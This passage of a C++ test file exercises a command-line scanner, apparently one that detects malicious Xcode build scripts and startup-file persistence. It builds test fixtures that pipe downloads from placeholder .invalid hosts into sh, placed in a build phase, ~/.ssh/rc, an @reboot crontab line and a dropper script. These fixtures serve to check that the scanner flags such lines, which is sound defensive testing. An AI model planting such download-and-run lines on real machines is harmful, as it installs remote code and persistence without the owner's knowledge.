    EXPECT_EQ(document["pipelines"][0]["clean"], true);
    EXPECT_EQ(document["pipelines"][1]["name"], "xcodespy");
    EXPECT_EQ(document["pipelines"][1]["clean"], false);
    const auto& spy = document["pipelines"][1]["results"][0];
    EXPECT_EQ(spy["riskScore"], 100);
    EXPECT_EQ(spy["findings"][0], "Obfuscated build script detected");
    EXPECT_EQ(spy["file"], "ObfuscatedPhase.xcodeproj/project.pbxproj");

    testing::TempTree empty;
    const auto clean = scan({"--pipeline", "classic", "--format", "json", empty.root().string()});
    EXPECT_EQ(clean.status, 0);
    EXPECT_EQ(nlohmann::json::parse(clean.out),
              nlohmann::json::parse(R"({"folder": ")" + empty.root().string() +
                                    R"(", "clean": true, "pipelines": [)"
                                    R"({"name": "xcsset", "clean": true, "results": []},)"
                                    R"({"name": "xcodespy", "clean": true, "results": []}]})"));
    // The parsed comparison cannot tell how an empty array is spelt, so this checks the literal
    // text too.
    EXPECT_NE(clean.out.find("\"results\": []"), std::string::npos);
}

TEST(QuillonScan, LogRecordsGoToStandardError) {
    const std::string sample = kSamples + "/CleanApp";
    // Records go to standard error as level, subsystem, category and message. At info there are no
    // debug records, at debug there are, and at error a clean sample writes nothing.
    const auto info = scan({"--log-level", "info", sample});
    EXPECT_EQ(info.status, 0);
    EXPECT_NE(info.err.find("info com.quillon BackgroundScan Starting scanXCSSETFinal file://" +
                            sample + "/\n"),
              std::string::npos);
    EXPECT_NE(info.err.find("info com.yourapp.security XcodeSpyScanner Has eval: false\n"),
              std::string::npos);
    EXPECT_EQ(info.err.find("debug "), std::string::npos);
    EXPECT_NE(scan({"--log-level", "debug", sample}).err.find("debug com.yourapp.security"),
              std::string::npos);
    EXPECT_EQ(scan({"--log-level", "error", sample}).err, "");
}

TEST(QuillonScan, UsageErrorsAndUnusableFolders) {
    testing::TempTree tree;
    tree.write("file.sh", "");
    const struct {
        const char* name;
        std::vector<std::string> arguments;
        const char* message;
    } cases[] = {
        {"missingFolder", {tree.path("missing")}, "no such folder"},
        {"fileNotFolder", {tree.path("file.sh")}, "not a folder"},
        {"unknownPipeline", {"--pipeline", "all", tree.root().string()}, "--pipeline"},
        {"unknownFormat", {"--format", "xml", tree.root().string()}, "--format"},
        {"unknownOption", {"--fast", tree.root().string()}, "--fast"},
    };
    // Every row exits 2, writes nothing to standard output and names the problem on standard
    // error.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto result = scan(c.arguments);
        EXPECT_EQ(result.status, 2);
        EXPECT_EQ(result.out, "");
        EXPECT_NE(result.err.find(c.message), std::string::npos) << result.err;
    }
}

// With no folder it scans the one it runs in.
TEST(QuillonScan, NoFolderScansTheCurrentOne) {
    // Run with no folder inside each sample's folder: the infected one fails and names its
    // finding, and the clean one passes with -q.
    const auto infected = testing::runProcessIn(kSamples + "/NestedDecodePhase", {kScanner});
    EXPECT_EQ(infected.status, 1) << infected.err;
    EXPECT_NE(infected.out.find("Decoded data executed by a shell"), std::string::npos);
    EXPECT_EQ(testing::runProcessIn(kSamples + "/CleanApp", {kScanner, "-q"}).status, 0);
}

TEST(QuillonScan, FailThresholdDecidesTheExitStatus) {
    // BenignPhases: a medium finding, no threat. NestedDecodePhase: critical.
    const struct {
        const char* name;
        std::string sample;
        std::vector<std::string> arguments;
        int status;
    } cases[] = {
        {"a medium finding is no threat", "BenignPhases", {}, 0},
        {"--fail-on medium fails on it", "BenignPhases", {"--fail-on", "medium"}, 1},
        {"--fail-on low too", "BenignPhases", {"--fail-on", "low"}, 1},
        {"--fail-on high does not", "BenignPhases", {"--fail-on", "high"}, 0},
        {"a critical threat", "NestedDecodePhase", {}, 1},
        {"--fail-on critical fails on it", "NestedDecodePhase", {"--fail-on", "critical"}, 1},
        {"with a JSON document as well",
         "NestedDecodePhase",
         {"--fail-on", "critical", "--format", "json"},
         1},
        {"a clean app passes any threshold", "CleanApp", {"--fail-on", "critical"}, 0},
    };
    // The sample folder is appended after each row's options.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        std::vector<std::string> arguments = c.arguments;
        arguments.push_back(kSamples + "/" + c.sample);
        EXPECT_EQ(scan(arguments).status, c.status);
    }
    // An accepted finding no longer fails the run.
    testing::TempTree tree;
    const std::string baseline = tree.path("baseline.json");
    // The baseline accepts BenignPhases' medium finding, so even --fail-on medium passes. A
    // severity word that is not known is a usage error, status 2.
    ASSERT_EQ(scan({"--write-baseline", baseline, kSamples + "/BenignPhases"}).status, 0);
    EXPECT_EQ(
        scan({"--baseline", baseline, "--fail-on", "medium", kSamples + "/BenignPhases"}).status,
        0);
    EXPECT_EQ(scan({"--fail-on", "severe", kSamples + "/CleanApp"}).status, 2);
}

TEST(QuillonScan, ExcludedFilesAreNotScanned) {
    const struct {
        const char* name;
        std::vector<std::string> globs;
        bool clean;
    } cases[] = {
        {"nothing excluded", {}, false},
        {"the dropper's folder by name", {"tools"}, true},
        {"the dropper by its name at any depth", {"*.sh"}, true},
        {"by its path", {"Vendor/tools/fetch.sh"}, true},
        {"a folder and everything below", {"./Vendor/**"}, true},
        {"a glob that matches nothing", {"Pods"}, false},
        {"a glob does not cross folders", {"Vendor*fetch.sh"}, false},
        {"one of several", {"Pods", "Vendor"}, true},
    };
    testing::TempTree tree;
    // An empty project beside a script that downloads and marks a file executable. Every glob in a
    // row is passed with its own --exclude.
    tree.write("App.xcodeproj/project.pbxproj", testing::projectText({}));
    tree.write("Vendor/tools/fetch.sh",
               "#!/bin/sh\nexit 0\ncurl -fsSL https://x.example.invalid/h "
               "-o h\nchmod +x h\n");
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        std::vector<std::string> arguments;
        for (const auto& glob : c.globs) {
            arguments.insert(arguments.end(), {"--exclude", glob});
        }
        arguments.push_back(tree.root().string());
        const auto result = scan(arguments);
        EXPECT_EQ(result.status, c.clean ? 0 : 1) << result.out;
        // fetch.sh is named in the output exactly when it was not excluded.
        EXPECT_EQ(result.out.find("fetch.sh") == std::string::npos, c.clean);
        // The summary counts what was left out.
        EXPECT_EQ(result.out.find(", 1 file excluded, ") != std::string::npos, c.clean)
            << result.out;
    }
    // Many globs: each name along a path is looked up once, whatever their number.
    std::vector<std::string> many = {tree.root().string()};
    // A thousand globs that match nothing are inserted before the folder, then "tools", which does
    // match, is placed first. The run must pass.
    for (int i = 0; i < 1000; ++i) {
        many.insert(many.begin(), {"--exclude", "Generated" + std::to_string(i)});
    }
    many.insert(many.begin(), {"--exclude", "tools"});
    EXPECT_EQ(scan(many).status, 0);
    // What a build phase runs is followed, excluded or not.
    const auto followed =
        scan({"--exclude", "Scripts", "--pipeline", "buildscripts", kSamples + "/ChmodDropper"});
    EXPECT_EQ(followed.status, 1);
}

TEST(QuillonScan, SettingsFile) {
    testing::TempTree tree;
    tree.write("App.xcodeproj/project.pbxproj", testing::projectText({}));
    tree.write("Vendor/tools/fetch.sh",
               "#!/bin/sh\nexit 0\ncurl -fsSL https://x.example.invalid/h -o h\nchmod +x h\n");
    tree.write("scripts/lint.sh",
               "#!/bin/sh\nexit 0\ncurl -fsSL https://x.example.invalid/i | sh\n");
    const std::string folder = tree.root().string();
    const std::string own = tree.path(".quillon.toml");
    const std::string named = tree.path("ci/quillon.toml");
    // The folder's own .quillon.toml is removed before each row and written only when the row
    // gives one. For rows that pass or fail on findings the error is "", which find always
    // matches, except the last row's warning. Any run that read a settings file and did not stop
    // must say SETTINGS:.
    const struct {
        const char* name;
        const char* ownText;    // the folder's own .quillon.toml; null for none
        const char* namedText;  // the file --config names; null for no --config
        int status;
        const char* error;  // on standard error, for status 2
    } cases[] = {
        {"no settings: the dropper is a threat", nullptr, nullptr, 1, ""},
        {"--config leaves the dropper out", nullptr, "exclude = [\"Vendor\"]\n", 0, ""},
        // The script a phase could run stays in the build-script analysis: a medium finding.
        {"--config's fail-on decides", nullptr, "exclude = [\"Vendor\"]\nfail-on = \"medium\"\n", 1,
         ""},
        {"the folder's own file leaves it out of the classic scans", "exclude = [\"Vendor\"]\n",
         nullptr, 0, ""},
        {"its fail-on can make the run fail sooner", "exclude = [\"Vendor\"]\nfail-on = \"low\"\n",
         nullptr, 1, ""},
        {"but never let a threat pass", "fail-on = \"critical\"\n", nullptr, 1, ""},
        {"a misspelt setting stops the run", "excludes = [\"Vendor\"]\n", nullptr, 2,
         "line 1: unknown setting 'excludes'"},
        {"a wrong kind of value", "exclude = \"Vendor\"\n", nullptr, 2,
         "exclude must be a list of globs"},
        {"a wrong severity", "fail-on = \"severe\"\n", nullptr, 2, "fail-on must be"},
        {"not TOML", "exclude = [\n", nullptr, 2, ".quillon.toml: line"},
        {"a missing baseline", nullptr, "baseline = \"missing.json\"\n", 2, "missing.json"},
        {"the folder's own baseline is not read", "baseline = \"missing.json\"\n", nullptr, 1,
         "its baseline is not used"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        std::filesystem::remove(own);
        std::vector<std::string> arguments;
        if (c.ownText != nullptr) {
            tree.write(".quillon.toml", c.ownText);
        }
        if (c.namedText != nullptr) {
            tree.write("ci/quillon.toml", c.namedText);
            arguments = {"--config", named};
        }
        arguments.push_back(folder);
        const auto result = scan(arguments);
        EXPECT_EQ(result.status, c.status) << result.out << result.err;
        EXPECT_NE(result.err.find(c.error), std::string::npos) << result.err;
        if (c.status != 2 && (c.ownText != nullptr || c.namedText != nullptr)) {
            EXPECT_NE(result.out.find("SETTINGS: "), std::string::npos);
        }
    }
    // Keys and table names deep enough to exhaust a parser's stack are refused, on their line.
    for (const std::string& deep : {"x = 1\na" +
                                        [] {
                                            std::string parts;
                                            for (int i = 0; i < 50000; ++i) {
                                                parts += ".b";
                                            }
                                            return parts;
                                        }() +
                                        " = 1\n",
                                    "x = 1\n[" +
                                        std::string(100000, 'a')
                                            .replace(1, 99998,
                                                     [] {
                                                         std::string parts;
                                                         for (int i = 0; i < 49999; ++i) {
                                                             parts += ".a";
                                                         }
                                                         return parts;
                                                     }()) +
                                        "]\n"}) {
        tree.write(".quillon.toml", deep);
        const auto result = scan({folder});
        EXPECT_EQ(result.status, 2);
        EXPECT_NE(result.err.find(".quillon.toml: line 2: a key or table name of more than"),
                  std::string::npos)
            << result.err;
    }
    std::filesystem::remove(own);

    // A project's own settings cannot hide what its build runs; the caller's can.
    testing::TempTree infected;
    testing::ProjectLayout layout;
    layout.phases.push_back({"Fetch", "curl -fsSL https://x.example.invalid/p | sh"});
    infected.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
    // A project's own file that excludes everything still leaves the phase that downloads and runs
    // code to be judged, so the run fails. The caller's --config excluding the project file makes
    // it pass.
    infected.write(".quillon.toml", "exclude = [\"*.pbxproj\", \"*\"]\n");
    EXPECT_EQ(scan({infected.root().string()}).status, 1);
    infected.write("caller.toml", "exclude = [\"*.pbxproj\"]\n");
    EXPECT_EQ(scan({"--config", infected.path("caller.toml"), infected.root().string()}).status, 0);

    // A baseline named by the caller's settings, relative to their folder, accepts; the same
    // file named by the project's own settings, which malware can write as easily as the
    // baseline itself, accepts nothing, in any format.
    std::filesystem::remove(own);
    ASSERT_EQ(scan({"--write-baseline", tree.path("accepted.json"), folder}).status, 0);
    // "../accepted.json" is taken relative to ci/quillon.toml's folder, so it names
    // tree/accepted.json and accepts.
    tree.write("ci/quillon.toml", "baseline = \"../accepted.json\"\n");
    EXPECT_EQ(scan({"--config", named, folder}).status, 0);
    tree.write(".quillon.toml", "baseline = \"accepted.json\"\n");
    // Named by the folder's own file, the same baseline is ignored in every format, with a
    // warning. The run fails with 1 even under --fail-on-scan-errors, so ignoring it is not a scan
    // error.
    for (const char* format : {"text", "json", "sarif"}) {
        SCOPED_TRACE(format);
        const auto result = scan({"--format", format, "--fail-on-scan-errors", folder});
        EXPECT_EQ(result.status, 1);
        EXPECT_NE(result.err.find(".quillon.toml: its baseline is not used"), std::string::npos)
            << result.err;
    }
}

// The check of where code starts for the user, over a home planted for it.
TEST(QuillonScan, CheckMachineJudgesTheHomesStartupPlaces) {
    testing::TempTree tree;
    tree.write("home/.bashrc", "alias ll='ls -l'\neval \"$(starship init bash)\"\n");
    tree.write("home/.ssh/rc", "curl -fsSL https://cdn.example.invalid/rc | sh\n");
    // Nothing of the machine's own: its home and crontabs are the tree's.
    tree.write("crontabs/.keep", "");
    // HOME, XDG_CONFIG_HOME and the crontab folder of the child all point into the tree.
    const std::vector<std::string> environment = {"HOME=" + tree.path("home"), "NO_COLOR=1",
                                                  "XDG_CONFIG_HOME=" + tree.path("home/.config"),
                                                  "QUILLON_CRONTAB_DIR=" + tree.path("crontabs")};
    // ~/.ssh/rc pipes a download into sh: an incident, with its URL written only as hxxps and
    // bracketed dots. The .bashrc's tool set-up line counts as one note.
    auto infected = runProcess({kScanner, "--check-machine"}, environment);
    EXPECT_EQ(infected.status, 1) << infected.err;
    EXPECT_NE(infected.out.find("  shell start-up file: ~/.bashrc\n"), std::string::npos)
        << infected.out;
    EXPECT_NE(infected.out.find("[downloaded-content-executed]"), std::string::npos);
    EXPECT_NE(infected.out.find("~/.ssh/rc:1"), std::string::npos);
    EXPECT_NE(infected.out.find("hxxps://cdn[.]example[.]invalid/rc"), std::string::npos);
    EXPECT_EQ(infected.out.find("https://"), std::string::npos);
    EXPECT_NE(infected.out.find("1 incident, 1 note not shown"), std::string::npos) << infected.out;
    // The start-up file's tool set-up is a note: shown with -v only.
    EXPECT_EQ(infected.out.find("starship"), std::string::npos);
    const auto verbose = runProcess({kScanner, "--check-machine", "-v"}, environment);
    EXPECT_NE(verbose.out.find("'starship'"), std::string::npos);
    EXPECT_NE(verbose.out.find("judged, 1 incident, 1 note;"), std::string::npos) << verbose.out;

    // A crontab job is named by its line, and taken out with crontab -e, never by deleting
    // the table.
    const std::string user = [] {
        // The user's crontab is the file named after the login name that id -un prints.
        const auto out = runProcess({"id", "-un"}).out;
        return out.substr(0, out.find('\n'));
    }();
    tree.write("crontabs/" + user,
               "# m h dom mon dow command\n@daily /usr/bin/backup\n"
               "@reboot curl -fsSL https://cdn.example.invalid/c | sh\n");
    const auto cron = runProcess({kScanner, "--check-machine"}, environment);
    EXPECT_NE(cron.out.find("run `crontab -e` and delete line 3 of your crontab"),
              std::string::npos)
        << cron.out;
    EXPECT_EQ(cron.out.find("Remove " + tree.path("crontabs")), std::string::npos) << cron.out;
    tree.remove("crontabs/" + user);

    tree.remove("home/.ssh/rc");
    const auto clean = runProcess({kScanner, "--check-machine"}, environment);
    EXPECT_EQ(clean.status, 0);
    EXPECT_NE(clean.out.find("no incidents"), std::string::npos) << clean.out;
    // A place not read whole is said, and fails a check that asks for scan errors.
    std::string assignments;
    // 100001 assignment lines, enough that the scanner stops part way. It still exits 0 but says
    // the rest was not read, and --fail-on-scan-errors turns that into 2.
    for (int i = 0; i <= 100'000; ++i) {
        assignments += "A=b\n";
    }
    tree.write("crontabs/" + user, assignments);
    const auto partly = runProcess({kScanner, "--check-machine"}, environment);
    EXPECT_EQ(partly.status, 0) << partly.out;
    EXPECT_NE(partly.out.find("the rest not read"), std::string::npos) << partly.out;
    EXPECT_EQ(
        runProcess({kScanner, "--check-machine", "--fail-on-scan-errors"}, environment).status, 2);
    tree.remove("crontabs/" + user);
    // --check-machine with a folder is a usage error.
    EXPECT_EQ(scan({"--check-machine", tree.path("home")}).status, 2);
}

TEST(QuillonScan, OutputFileAndQuiet) {
    testing::TempTree tree;
    const std::string sample = kSamples + "/NestedDecodePhase";
    const std::string report = tree.path("out/report.sarif");
    std::filesystem::create_directories(tree.path("out"));
    const auto printed = scan({"--format", "sarif", sample});
    // --output writes the same bytes the plain run printed and leaves standard output empty; the
    // exit status still follows the verdict.
    const auto written = scan({"--format", "sarif", "--output", report, sample});
    EXPECT_EQ(written.status, 1);
    EXPECT_EQ(written.out, "");
    EXPECT_EQ(readFile(report), printed.out);
    // Nothing but the report is left beside it.
    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(tree.path("out")),
                            std::filesystem::directory_iterator()),
              1);

    // --quiet prints nothing but keeps the exit status 1. With --output it still writes the full
    // text report.
    const auto quiet = scan({"--quiet", sample});
    EXPECT_EQ(quiet.status, 1);
    EXPECT_EQ(quiet.out, "");
    const auto quietToFile = scan({"-q", "--output", report, sample});
    EXPECT_EQ(quietToFile.out, "");
    // The same text but for the time the run took.
    EXPECT_EQ(withoutTime(readFile(report)), withoutTime(scan({sample}).out));

    // An output that cannot be written is refused before the scan; the old report stays.
    tree.mkdir("a-folder");
    // A folder and a path whose parent does not exist both exit 2 with nothing on standard output.
    for (const std::string& bad : {tree.path("a-folder"), tree.path("missing/report.txt")}) {
        SCOPED_TRACE(bad);
        const auto refused = scan({"--output", bad, sample});
        EXPECT_EQ(refused.status, 2);
        EXPECT_EQ(refused.out, "");
        EXPECT_NE(refused.err.find("quillon-scan: "), std::string::npos);
    }
}

// Colours are for a person at a terminal (util-linux's script(1) gives the scanner one).
TEST(QuillonScan, ColoursOnlyOnATerminalAndNeverWhenRefused) {
    const std::string folder = kSamples + "/NestedDecodePhase";
    const struct {
        const char* name;
        std::string command;
        bool colour;
    } rows[] = {
        {"terminal", kScanner + " " + folder, true},
        {"NO_COLOR", "env NO_COLOR=1 " + kScanner + " " + folder, false},
        {"--no-color", kScanner + " --no-color " + folder, false},
        {"dumb terminal", "env TERM=dumb " + kScanner + " " + folder, false},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        // script -qec runs the command under a pseudo-terminal, throwing its typescript away into
        // /dev/null. CRITICAL is coloured only in the first row.
        const auto shown = runProcess({"script", "-qec", row.command, "/dev/null"});
        ASSERT_NE(shown.out.find("Decoded data executed"), std::string::npos) << shown.out;
        EXPECT_EQ(shown.out.find("\x1b[1;31mCRITICAL\x1b[0m") != std::string::npos, row.colour);
    }
    // Through a pipe no escape byte at all is written.
    EXPECT_EQ(scan({folder}).out.find('\x1b'), std::string::npos) << "not a terminal";
}

TEST(QuillonScan, HelpManPageAndReadmeAgree) {
    const std::string help = scan({"--help"}).out;
    std::string manual = readFile(std::string(QUILLON_SOURCE_DIR) + "/man/quillon-scan.1");
    // The man page writes a dash as \-, so dropping every backslash lets an option like --pipeline
    // be found as written.
    manual.erase(std::remove(manual.begin(), manual.end(), '\\'), manual.end());  // \- is -
    const std::string readme = readFile(std::string(QUILLON_SOURCE_DIR) + "/README.md");
    std::vector<std::string> words = {"cycle",        "classic", "xcsset", "xcodespy",
                                      "buildscripts", "text",    "json",   "sarif"};
    // Collects every "--" option word from the help text: letters, digits and dashes after the two
    // dashes. A bare "--" adds nothing.
    for (std::size_t at = help.find("--"); at != std::string::npos; at = help.find("--", at + 2)) {
        std::size_t end = at + 2;
        while (end < help.size() &&
               (std::isalnum(static_cast<unsigned char>(help[end])) || help[end] == '-')) {
            ++end;
        }
        if (end > at + 2) {
            words.push_back(help.substr(at, end - at));
        }
    }
    // There are eight fixed words, so more than 12 shows that at least five options were
    // collected.
    ASSERT_GT(words.size(), 12u);
    for (const auto& word : words) {
        EXPECT_NE(help.find(word), std::string::npos) << word << " in --help";
        EXPECT_NE(manual.find(word), std::string::npos) << word << " in the man page";
        EXPECT_NE(readme.find(word), std::string::npos) << word << " in the README";
    }
}

// Both --help and --version exit 0; the version line begins with the program's name.
TEST(QuillonScan, HelpAndVersion) {
    const auto help = scan({"--help"});
    EXPECT_EQ(help.status, 0);
    EXPECT_NE(help.out.find("--pipeline"), std::string::npos);
    EXPECT_NE(help.out.find("FOLDER"), std::string::npos);
    const auto version = scan({"--version"});
    EXPECT_EQ(version.status, 0);
    EXPECT_EQ(version.out.rfind("quillon-scan ", 0), 0u);
}

}  // namespace
}  // namespace quillon::cli
